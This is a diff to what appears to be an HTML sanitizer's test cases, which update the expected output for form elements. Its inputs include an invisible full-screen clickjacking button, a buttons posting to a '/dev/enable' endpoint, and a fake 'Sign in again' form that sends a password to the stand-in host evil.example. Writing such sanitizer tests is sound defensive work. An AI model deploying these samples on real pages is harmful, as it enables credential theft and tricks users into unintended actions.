@@ -123,14 +123,18 @@ const STYLES: Case[] = [
 const FORMS: Case[] = [
   [
     '<form action="/dev/enable?on=0" method="post"><button style="position:fixed;inset:0;opacity:0">Go</button></form>',
-    'Go',
+    '',
+  ],
+  [
+    '<form action="https://evil.example/"><p>Sign in again</p><input name="password"></form>',
+    '<p>Sign in again</p>',
   ],
   [
     '<input type="text" name="email" value="x"><textarea>t</textarea><select><option>o</option></select>',
-    'to',
+    '',
   ],
   ['<label for="x">l</label><fieldset><legend>g</legend></fieldset>', 'lg'],
-  ['<button formaction="/dev/enable?on=0" type="submit">Tap</button>', 'Tap'],
+  ['<button formaction="/dev/enable?on=0" type="submit">Tap</button>', ''],
   ['<a href="/x"><input type="image" src="/a.png"></a>', '<a href="/x"></a>'],
 ];
 
